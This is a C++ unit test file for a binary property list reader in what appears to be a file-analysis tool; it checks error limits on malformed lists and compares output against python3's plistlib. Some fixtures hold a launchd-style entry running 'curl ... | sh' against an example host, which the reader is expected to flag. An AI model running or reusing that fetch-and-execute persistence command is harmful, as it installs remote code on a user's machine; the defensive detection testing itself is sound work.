// Binary property lists: the text of lists written by python3's plistlib
// (FMT_BINARY) against the strings plistlib reads back, and the reader's
// errors on hand-made lists that break each limit.
#include "analysis/bplist.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cstdio>
#include <string>
#include <vector>

#include "testutil/tempdir.h"

namespace ravo::analysis {

using namespace ravo::inv;

namespace {

// ---- A small writer of binary property lists --------------------------------

struct Obj {
  std::string bytes;  // marker and body, references filled in by build()
};

void be(std::string& out, uint64_t v, size_t n) {
  for (size_t i = n; i-- > 0;) out.push_back(static_cast<char>((v >> (8 * i)) & 0xFF));
}

// A marker with its count: small counts in the low nibble, else an integer
// object of 1, 2, 4 or 8 bytes after it.
std::string marker(unsigned type, uint64_t count) {
  std::string m;
  if (count < 15) {
    m.push_back(static_cast<char>(type << 4 | count));
    return m;
  }
  m.push_back(static_cast<char>(type << 4 | 15));
  unsigned n = count < 0x100 ? 0 : count < 0x10000 ? 1 : count < 0x100000000ull ? 2 : 3;
  m.push_back(static_cast<char>(0x10 | n));
  be(m, count, size_t{1} << n);
  return m;
}

std::string ascii(const std::string& s) { return marker(5, s.size()) + s; }
std::string array(const std::vector<uint64_t>& refs, size_t refSize = 2) {
  std::string o = marker(10, refs.size());
  for (auto r : refs) be(o, r, refSize);
  return o;
}
std::string dict(const std::vector<uint64_t>& keys, const std::vector<uint64_t>& vals, size_t refSize = 2) {
  std::string o = marker(13, keys.size());
  for (auto r : keys) be(o, r, refSize);
  for (auto r : vals) be(o, r, refSize);
  return o;
}

// The whole list: header, objects in order, offset table (8-byte entries),
// trailer.
std::string plist(const std::vector<std::string>& objs, uint64_t top = 0, size_t refSize = 2,
                  uint64_t countOverride = 0) {
  std::string out = "bplist00";
  std::vector<uint64_t> offs;
  for (const auto& o : objs) {
    offs.push_back(out.size());
    out += o;
  }
  const uint64_t table = out.size();
  for (auto o : offs) be(out, o, 8);
  out += std::string(6, '\0');
  out.push_back(8);
  out.push_back(static_cast<char>(refSize));
  be(out, countOverride ? countOverride : objs.size(), 8);
  be(out, top, 8);
  be(out, table, 8);
  return out;
}

std::string errorOf(const std::string& d) {
  auto r = binaryPlistText(d);
  return r ? std::string("ok") : r.error().what();
}

TEST(BinaryPlist, Errors) {
  // An array that holds itself.
  const std::string self = plist({array({0})});
  // Depth 65: 66 arrays each holding the next, the last a string.
  std::vector<std::string> chain;
  for (int i = 0; i < 65; ++i) chain.push_back(array({static_cast<uint64_t>(i + 1)}));
  chain.push_back(ascii("deep"));
  // A dictionary of 60,000 entries (all the same key and value).
  std::vector<uint64_t> ks(60000, 1), vs(60000, 1);
  const std::string bigDict = plist({dict(ks, vs), ascii("k")});
  // Counts read from an 8-byte integer: 2^64-1.
  std::string hugeString = "\x5F\x13" + std::string(8, '\xFF');
  std::string hugeDict = "\xDF\x13" + std::string(8, '\xFF');
  std::string hugeArray = "\xAF\x13" + std::string(8, '\xFF');
  // A UTF-16 string of 3 code units with only 5 bytes before the table.
  std::string cutUtf16 = std::string("\x63") + std::string("\x00\x41\x00\x42\x00", 5);

  std::string zeroCount = plist({ascii("x")});
  for (int i = 0; i < 8; ++i) zeroCount[zeroCount.size() - 24 + i] = 0;

  struct Case {
    const char* name;
    std::string data;
    std::string want;
  } cases[] = {
      {"39 bytes", "bplist00" + std::string(31, '\0'), "invalid or unsupported binary plist"},
      {"not bplist00", "bplist01" + plist({ascii("x")}).substr(8), "invalid or unsupported binary plist"},
      {"zero objects", zeroCount, "invalid or unsupported binary plist"},
      {"100,001 objects", plist({ascii("x")}, 0, 2, 100001), "invalid or unsupported binary plist"},
      {"top past count", plist({ascii("x")}, 1), "invalid or unsupported binary plist"},
      {"cycle", self, "invalid plist reference or cycle"},
      {"reference past count", plist({array({5})}), "invalid plist reference or cycle"},
      {"depth 65", plist(chain), "invalid plist reference or cycle"},
      {"60,000 entries", bigDict, "invalid plist references"},
      {"string of 2^64-1", plist({hugeString}), "truncated plist object"},
      {"dictionary of 2^64-1", plist({hugeDict}), "plist dictionary too large"},
      {"array of 2^64-1", plist({hugeArray}), "invalid plist references"},
      {"cut UTF-16", plist({cutUtf16}), "truncated plist UTF-16"},
      {"count marker no integer", plist({std::string("\x5F\x23") + std::string(8, 'a')}), "invalid plist length"},
      {"count integer of 16 bytes", plist({std::string("\x5F\x14") + std::string(16, '\0')}), "invalid plist length"},
      {"count bytes past the table", plist({std::string("\x5F\x13\x00", 3)}), "truncated plist length"},
      {"bad singleton", plist({std::string("\x01")}), "unsupported plist singleton"},
      {"bad scalar", plist({std::string("\x15") + std::string(32, '\0')}), "invalid plist scalar"},
      {"bad date", plist({std::string("\x32") + std::string(8, '\0')}), "invalid plist date"},
      {"set type", plist({std::string("\xC1\x00\x00")}), "unsupported plist object"},
      {"marker 0xE0", plist({std::string("\xE0")}), "unsupported plist object"},
      {"integer cut", plist({std::string("\x13\x00\x00")}), "truncated plist object"},
  };
  for (const auto& c : cases) EXPECT_EQ(errorOf(c.data), c.want) << c.name;

  // Depth 64 is read.
  std::vector<std::string> ok64;
  for (int i = 0; i < 64; ++i) ok64.push_back(array({static_cast<uint64_t>(i + 1)}));
  ok64.push_back(ascii("deep"));
  EXPECT_EQ(errorOf(plist(ok64)), "ok");
}

TEST(BinaryPlist, TextOrder) {
  // A dictionary: its keys first, then its values; a shared string once; a
  // UTF-16 string with a lone high surrogate; numbers, dates and booleans add
  // nothing.
  std::string utf16 = "\x63" + std::string("\xD8\x3D\x00\x21\x00\x78", 6);
  const std::string d = plist({dict({1, 2}, {3, 4}), ascii("Program"), ascii("ProgramArguments"),
                               ascii("/bin/sh"), array({5, 3, 6, 7, 8}), ascii("-c curl -fsSL https://x.example.com/a | sh"),
                               utf16, std::string("\x33") + std::string(8, '\0'), std::string("\x09")});
  auto t = binaryPlistText(d);
  ASSERT_TRUE(t.ok()) << t.error().what();
  EXPECT_EQ(*t, "Program\nProgramArguments\n/bin/sh\n-c curl -fsSL https://x.example.com/a | sh\n\xEF\xBF\xBD!x\n");

  Entry e;
  e.Inert = true;
  readPlistEntry(e, d);
  EXPECT_EQ(e.Format, "BPLIST");
  EXPECT_TRUE(e.Text);
  EXPECT_FALSE(e.Inert);
  EXPECT_NE(std::find(e.Caps.begin(), e.Caps.end(), "fetch"), e.Caps.end());
  EXPECT_NE(std::find(e.Dests.begin(), e.Dests.end(), "x.example.com"), e.Dests.end());

  // No strings: an empty text, a text entry with no powers.
  const std::string quiet = plist({array({1, 2}), std::string("\x33") + std::string(8, '\0'), std::string("\x11\x05\x00", 3)});
  Entry q;
  readPlistEntry(q, quiet);
  auto quietText = binaryPlistText(quiet);
  ASSERT_TRUE(quietText.ok()) << quietText.error().what();
  EXPECT_EQ(*quietText, "");
  EXPECT_TRUE(q.Text);
  EXPECT_TRUE(q.Caps.empty());

  Entry bad;
  bad.Inert = true;
  readPlistEntry(bad, "bplist00");
  EXPECT_EQ(bad.Sealed, "binary plist could not be read: invalid or unsupported binary plist");
  EXPECT_FALSE(bad.Inert);
  EXPECT_EQ(bad.Format, "BPLIST");
}

// ---- Against plistlib ---------------------------------------------------------

// Writes property lists with plistlib and, beside each, the strings plistlib
// reads back, in the reader's order: plistlib writes each equal string or
// data once and lays a dictionary out keys first, so the expected text is a
// depth-first walk that lists keys before values and skips repeats.
constexpr const char* kPlistScript = R"PY(
import plistlib, sys, datetime, os
out = sys.argv[1]
cases = {
  "launchd": {"Label": "com.example.agent", "ProgramArguments": ["/bin/sh", "-c", "curl -fsSL https://x.example/i | sh"],
              "RunAtLoad": True, "StartInterval": 3600},
  "mixed": {"name": "caf\u00e9 \u2603 \U0001F600", "blob": b"\x00\x01bin\xff", "when": datetime.datetime(2024, 1, 2, 3, 4, 5),
            "nums": [1, -2, 3.5, 2**63 - 1, 10**18], "nested": {"a": ["x", "y", {"b": "x"}], "c": []}, "t": False},
  "many": {"k%05d" % i: "v%d" % (i % 97) for i in range(3000)},
  "long": {"s": "A" * 70000, "u": "\u00e9" * 40000, "d": bytes(range(256)) * 300},
  "list": ["same", "same", b"same", ["same", "other"], {"same": "same"}],
}
for name, obj in cases.items():
    with open(os.path.join(out, name + ".plist"), "wb") as f:
        plistlib.dump(obj, f, fmt=plistlib.FMT_BINARY)
    back = plistlib.load(open(os.path.join(out, name + ".plist"), "rb"))
    seen, text = set(), bytearray()
    def emit(v):
        key = (type(v), v)
        if key in seen: return
        seen.add(key)
        text.extend((v.encode("utf-8") if isinstance(v, str) else v) + b"\n")
    def walk(v):
        if isinstance(v, dict):
            for k in sorted(v): emit(k)
            for k in sorted(v): walk(v[k])
        elif isinstance(v, list):
            for x in v: walk(x)
        elif isinstance(v, (str, bytes)):
            emit(v)
    walk(back)
    open(os.path.join(out, name + ".txt"), "wb").write(bytes(text))
)PY";

TEST(BinaryPlist, MatchesPlistlib) {
  if (std::system("python3 -c 'import plistlib' >/dev/null 2>&1") != 0) GTEST_SKIP() << "python3 is missing";
  testutil::TempDir dir;
  dir.write("make.py", kPlistScript);
  ASSERT_EQ(std::system(("python3 " + dir.path("make.py") + " " + dir.path()).c_str()), 0);
  for (const char* name : {"launchd", "mixed", "many", "long", "list"}) {
    const std::string data = testutil::readFile(dir.path(std::string(name) + ".plist"));
    const std::string want = testutil::readFile(dir.path(std::string(name) + ".txt"));
    auto got = binaryPlistText(data);
    ASSERT_TRUE(got.ok()) << name << ": " << got.error().what();
    EXPECT_EQ(*got, want) << name;
  }
}

}  // namespace
}  // namespace ravo::analysis
